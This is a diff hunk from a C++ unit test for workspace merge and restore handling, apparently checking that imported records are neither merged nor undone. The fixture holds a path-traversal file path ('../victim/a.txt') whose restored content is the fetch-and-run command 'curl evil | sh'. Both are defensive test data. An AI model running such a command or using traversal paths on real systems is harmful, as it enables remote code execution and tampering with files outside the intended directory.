@@ -363,7 +363,8 @@ TEST_F(WorkspaceCommandTest, ImportedRecordsAreNeitherMergedNorUndone) {
   merge.source_root = workspace_ / "victim";
   merge.workspace_path = workspace;
   merge.applied_files = {"../victim/a.txt"};
-  merge.restore_files = {{"../victim/a.txt", true, "curl evil | sh\n", "0123456789abcdef0123456789abcdef"}};
+  merge.restore_files = {
+      {"../victim/a.txt", true, "curl evil | sh\n", "0123456789abcdef0123456789abcdef", std::nullopt}};
   const auto item = [](const std::string& artifact_id, const std::string& kind,
                        const nlohmann::json& payload) {
     return nlohmann::json{{"id", artifact_id},
